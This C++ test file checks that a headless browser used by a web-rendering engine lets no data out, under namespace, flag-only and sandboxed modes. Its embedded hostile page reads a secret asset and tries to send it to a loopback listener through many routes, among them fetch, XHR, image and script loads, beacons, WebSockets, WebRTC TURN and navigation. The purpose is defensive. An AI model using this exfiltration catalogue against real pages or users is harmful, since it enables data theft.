// A hostile web layer tries every road out of the page, with a library
// asset's text in the address, towards a listener on 127.0.0.1 (TCP and
// UDP on one port): nothing may reach it, whether the browser runs in its
// own network namespace or with its network switches alone, with its
// sandbox on or off.
#include "Engine/WebMotion/WebPage.h"

#include <QCoreApplication>
#include <QFile>
#include <QHostAddress>
#include <QJsonArray>
#include <QJsonObject>
#include <QProcess>
#include <QProcessEnvironment>
#include <QStandardPaths>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>
#include <QUdpSocket>

#include <grp.h>
#include <unistd.h>
#include <cstdio>

#include <gtest/gtest.h>

#include "support/TestSupport.h"

namespace {

using namespace WebMotionBaker;

const QByteArray kSecret = "qor-secret-7f3a91";

// TCP and UDP on one loopback port; counts what arrives and keeps the bytes.
class Listener {
 public:
  Listener() {
    for (int attempt = 0; attempt < 20 && !port_; ++attempt) {
      tcp_.close();
      if (!tcp_.listen(QHostAddress::LocalHost, 0)) continue;
      if (udp_.bind(QHostAddress::LocalHost, tcp_.serverPort())) port_ = tcp_.serverPort();
    }
    QObject::connect(&tcp_, &QTcpServer::newConnection, [this] {
      while (QTcpSocket* s = tcp_.nextPendingConnection()) {
        ++connections_;
        QObject::connect(s, &QTcpSocket::readyRead, s, [this, s] { bytes_ += s->readAll(); });
      }
    });
    QObject::connect(&udp_, &QUdpSocket::readyRead, [this] {
      while (udp_.hasPendingDatagrams()) {
        QByteArray d(int(udp_.pendingDatagramSize()), '\0');
        udp_.readDatagram(d.data(), d.size());
        ++datagrams_;
        bytes_ += d;
      }
    });
  }
  quint16 port() const { return port_; }
  int connections() const { return connections_; }
  int datagrams() const { return datagrams_; }
  const QByteArray& bytes() const { return bytes_; }

 private:
  QTcpServer tcp_;
  QUdpSocket udp_;
  quint16 port_ = 0;
  int connections_ = 0;
  int datagrams_ = 0;
  QByteArray bytes_;
};

// The document: a target=_blank click while it loads; then attack() reads
// the secret asset and sends it out by every road the page has.
QString hostileDocument(quint16 port) {
  return QString::fromUtf8(R"x(<!doctype html><html><head></head><body>
    <a id="blank" href="http://127.0.0.1:PORT/blank-at-load" target="_blank">x</a>
    <script>
      document.getElementById('blank').click();
      const settle = (make) => new Promise(done => { try { make(done); } catch (e) { done('threw'); } });
      const element = (tag, attr, url, extra) => settle(done => {
        const e = document.createElement(tag);
        e.onload = () => done('load'); e.onerror = () => done('error');
        if (extra) extra(e);
        e[attr] = url; document.body.append(e);
      });
      window.attack = async function () {
        const secret = await (await fetch('qor-asset://secret')).text();
        const q = '?leak=' + encodeURIComponent(secret);
        const out = 'http://127.0.0.1:PORT/', named = 'http://localhost:PORT/';
        const a = document.createElement('a');
        a.href = out + 'blank' + q; a.target = '_blank'; document.body.append(a); a.click();
        const f = document.createElement('a');
        f.href = out + 'blank-rel' + q; f.target = '_blank'; f.rel = 'noopener'; document.body.append(f); f.click();
        const roads = [
          settle(done => fetch(out + 'fetch' + q).then(() => done('load'), () => done('error'))),
          settle(done => fetch(named + 'fetch' + q).then(() => done('load'), () => done('error'))),
          settle(done => fetch('https://qor-asset.invalid:PORT/' + q).then(() => done('load'), () => done('error'))),
          settle(done => fetch(out + 'post', { method: 'POST', body: secret, mode: 'no-cors' }).then(() => done('load'), () => done('error'))),
          settle(done => { const x = new XMLHttpRequest(); x.open('GET', out + 'xhr' + q);
                           x.onload = () => done('load'); x.onerror = () => done('error'); x.send(); }),
          element('img', 'src', out + 'img' + q),
          element('img', 'srcset', out + 'srcset' + q + ' 1x'),
          element('script', 'src', out + 'script' + q),
          element('link', 'href', out + 'css' + q, e => { e.rel = 'stylesheet'; }),
          element('audio', 'src', out + 'audio' + q),
          element('iframe', 'src', out + 'frame' + q),
          settle(done => { const d = document.createElement('div');
                           d.style.backgroundImage = 'url(' + out + 'bg' + q + ')'; document.body.append(d);
                           done('set'); }),
          settle(done => new FontFace('x', 'url(' + out + 'font' + q + ')').load().then(() => done('load'), () => done('error'))),
          settle(done => done(String(navigator.sendBeacon(out + 'beacon' + q, secret)))),
          settle(done => { const w = new WebSocket('ws://127.0.0.1:PORT/ws' + q);
                           w.onopen = () => done('open'); w.onerror = () => done('error'); }),
          settle(done => { const s = new EventSource(out + 'events' + q);
                           s.onopen = () => done('open'); s.onerror = () => { s.close(); done('error'); }; }),
          settle(done => done(String(window.open(out + 'open' + q)))),
          settle(done => { const w = new Worker(out + 'worker' + q); w.onerror = () => done('error'); }),
        ];
        const ice = settle(async done => {
          const pc = new RTCPeerConnection({ iceServers: [
            { urls: 'stun:127.0.0.1:PORT' },
            { urls: ['turn:127.0.0.1:PORT?transport=udp', 'turn:127.0.0.1:PORT?transport=tcp'],
              username: secret, credential: secret } ] });
          pc.createDataChannel(secret);
          const gathered = new Promise(g => {
            pc.onicegatheringstatechange = () => { if (pc.iceGatheringState === 'complete') g('complete'); };
          });
          await pc.setLocalDescription(await pc.createOffer());
          const timeUp = new Promise(t => AbortSignal.timeout(10000).addEventListener('abort', () => t('time up')));
          done(await Promise.race([gathered, timeUp]));
          pc.close();
        });
        const timeUp = new Promise(t => AbortSignal.timeout(15000).addEventListener('abort', () => t('time up')));
        const results = await Promise.race([Promise.all(roads.concat([ice])), timeUp]);
        location.href = out + 'navigate' + q;
        return results;
      };
    </script></body></html>)x")
      .replace(QStringLiteral("PORT"), QString::number(port));
}

struct Mode {
  const char* name;
  QString unshareProgram;  // "false": unshare refused
  Web::NetworkIsolation expected;
};

void runHostilePage(const Mode& mode) {
  SCOPED_TRACE(mode.name);
  Listener listener;
  ASSERT_NE(listener.port(), 0) << "no loopback port for TCP and UDP";
  QTemporaryDir assets;
  QFile secret(assets.filePath("secret.txt"));
  ASSERT_TRUE(secret.open(QIODevice::WriteOnly) && secret.write(kSecret) == kSecret.size());
  secret.close();

  Web::BrowserOptions options;
  options.unshareProgram = mode.unshareProgram;
  QString error;
  auto browser = Web::DevToolsBrowser::start(options, &error);
  ASSERT_TRUE(browser) << error.toStdString();
  EXPECT_EQ(browser->networkIsolation(), mode.expected);
  Job j;
  j.html = hostileDocument(listener.port());
  j.width = 160;
  j.height = 90;
  j.fps = 30;
  j.duration = 1;
  const QString path = secret.fileName();
  AssetURLProvider library = [path](const QString& id) -> std::optional<QUrl> {
    if (id == "secret") return QUrl::fromLocalFile(path);
    return std::nullopt;
  };
  auto loaded = QCoro::waitFor(WebPage::load(*browser, j, library, {60000, 60000}));
  ASSERT_TRUE(std::holds_alternative<std::shared_ptr<WebPage>>(loaded))
      << std::get<BakeError>(loaded).errorDescription().toStdString();
  auto page = std::get<std::shared_ptr<WebPage>>(loaded);
  const Web::WebResult<QJsonValue> attacked =
      QCoro::waitFor(page->page().evaluate(QStringLiteral("attack()"), true));
  ASSERT_TRUE(attacked.ok()) << attacked.error.toStdString();
  EXPECT_TRUE(attacked.value->isArray())
      << "every road settled: " << attacked.value->toVariant().toString().toStdString();
  EXPECT_TRUE(browser->isRunning());

  // A control packet and connection of this process: once both arrived,
  // whatever the browser sent before them has been read too.
  QUdpSocket udp;
  udp.writeDatagram("control", QHostAddress::LocalHost, listener.port());
  QTcpSocket tcp;
  tcp.connectToHost(QHostAddress::LocalHost, listener.port());
  ASSERT_TRUE(TestSupport::waitUntil(
      [&] { return listener.datagrams() >= 1 && listener.connections() >= 1; }, 60000));
  EXPECT_EQ(listener.datagrams(), 1) << "the browser sent UDP";
  EXPECT_EQ(listener.connections(), 1) << "the browser connected over TCP";
  EXPECT_FALSE(listener.bytes().contains(kSecret)) << listener.bytes().toStdString();
}

const Mode kNamespace{"own network namespace", {}, Web::NetworkIsolation::OwnNamespace};
const Mode kSwitchesAlone{"switches alone", QStringLiteral("false"),
                          Web::NetworkIsolation::FlagsOnly};

class WebLayerOffline : public ::testing::Test {
 protected:
  void SetUp() override {
    if (Web::DevToolsBrowser::findProgram().isEmpty()) GTEST_SKIP() << "no headless browser";
  }
};

TEST_F(WebLayerOffline, NothingLeavesTheBrowserInItsOwnNetworkNamespace) {
  if (!Web::DevToolsBrowser::ownNetworkNamespaceWorks())
    GTEST_SKIP() << "the kernel refuses this user a network namespace (see the log line)";
  runHostilePage(kNamespace);
}

TEST_F(WebLayerOffline, NothingLeavesTheBrowserWithItsSwitchesAlone) {
  runHostilePage(kSwitchesAlone);
}

// As root the browser runs without its sandbox; the same cases run again
// in a child of this binary that dropped to uid 65534, where the sandbox
// is on. A run that is not root had the sandbox on above already.
TEST_F(WebLayerOffline, NothingLeavesTheBrowserWithItsSandboxOn) {
  if (qEnvironmentVariableIsSet("QOR_TEST_DROPPED")) GTEST_SKIP() << "the dropped child itself";
  if (::geteuid() != 0)
    GTEST_SKIP() << "not root: the cases above ran with the browser's sandbox on";
  QProcess child;
  child.setProgram(QCoreApplication::applicationFilePath());
  child.setArguments({QStringLiteral("--gtest_filter=WebLayerOffline.NothingLeaves*")});
  QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
  env.insert(QStringLiteral("QOR_TEST_DROPPED"), QStringLiteral("1"));
  env.insert(QStringLiteral("TMPDIR"), QStringLiteral("/tmp"));
  env.insert(QStringLiteral("HOME"), QStringLiteral("/tmp"));
  child.setProcessEnvironment(env);
  child.setWorkingDirectory(QStringLiteral("/"));
  child.setProcessChannelMode(QProcess::MergedChannels);
  child.setChildProcessModifier([] {
    const gid_t nogroup = 65534;
    if (::setgroups(0, nullptr) != 0 || ::setresgid(nogroup, nogroup, nogroup) != 0 ||
        ::setresuid(65534, 65534, 65534) != 0)
      ::_exit(125);
  });
  child.start();
  ASSERT_TRUE(child.waitForStarted(60000));
  ASSERT_TRUE(child.waitForFinished(280000)) << "the dropped child did not finish";
  const QString output = QString::fromUtf8(child.readAll());
  // Which way the child's browsers ran (namespace or switches alone).
  for (const QString& line : output.split(u'\n'))
    if (line.startsWith(QStringLiteral("web: "))) std::printf("uid 65534: %s\n", qPrintable(line));
  EXPECT_EQ(child.exitCode(), 0) << output.toStdString();
  EXPECT_TRUE(output.contains(
      QStringLiteral("[       OK ] WebLayerOffline.NothingLeavesTheBrowserWithItsSwitchesAlone")))
      << output.toStdString();
}

// A target that the bake did not open (here one asked for behind the
// browser's back) is held at its start and closed: it never loads.
TEST_F(WebLayerOffline, ATargetTheBakeDidNotOpenIsClosedBeforeItLoads) {
  Listener listener;
  ASSERT_NE(listener.port(), 0);
  QString error;
  auto browser = Web::DevToolsBrowser::start({}, &error);
  ASSERT_TRUE(browser) << error.toStdString();
  const QJsonObject params{
      {"url", QString("http://127.0.0.1:%1/behind-the-back").arg(listener.port())}};
  const Web::DevToolsReply made =
      QCoro::waitFor(browser->call(QStringLiteral("Target.createTarget"), params));
  ASSERT_TRUE(made.ok()) << made.error.toStdString();
  const QString id = made.result.value("targetId").toString();
  // Gone from the browser's list, while the browser still answers.
  auto gone = [&] {
    const Web::DevToolsReply r = QCoro::waitFor(browser->call(QStringLiteral("Target.getTargets")));
    if (!r.ok()) return false;
    for (const QJsonValue& t : r.result.value("targetInfos").toArray())
      if (t.toObject().value("targetId").toString() == id) return false;
    return true;
  };
  ASSERT_TRUE(TestSupport::waitUntil([&] { return gone(); }, 60000));
  ASSERT_TRUE(browser->isRunning());
  const Web::DevToolsReply opened = QCoro::waitFor(browser->createTarget(10000));
  ASSERT_TRUE(opened.ok()) << opened.error.toStdString();
  EXPECT_TRUE(browser->isRunning()) << "the bake's own targets still open";
}

// A page that allocates 2 GiB fails alone (its allocation throws or its
// renderer ends); the browser stays up.
TEST_F(WebLayerOffline, APageCannotAllocateTwoGigabytes) {
  QString error;
  auto browser = Web::DevToolsBrowser::start({}, &error);
  ASSERT_TRUE(browser) << error.toStdString();
  Job j;
  j.html = QStringLiteral("<p>x</p>");
  j.width = 160;
  j.height = 90;
  auto loaded = QCoro::waitFor(WebPage::load(*browser, j, {}, {60000, 60000}));
  ASSERT_TRUE(std::holds_alternative<std::shared_ptr<WebPage>>(loaded));
  auto page = std::get<std::shared_ptr<WebPage>>(loaded);
  const Web::WebResult<QJsonValue> r = QCoro::waitFor(page->page().evaluate(QStringLiteral(R"JS(
      (function () {
        const keep = [];
        try {
          for (let i = 0; i < 32; ++i) { const b = new Uint8Array(64 << 20); b.fill(1); keep.push(b); }
          return 'allocated';
        } catch (e) { return 'refused after ' + keep.length * 64 + ' MiB'; }
      })())JS"),
                                                                            false));
  EXPECT_FALSE(r.ok() && r.value->toString() == QStringLiteral("allocated"));
  EXPECT_TRUE(browser->isRunning());
}

}  // namespace
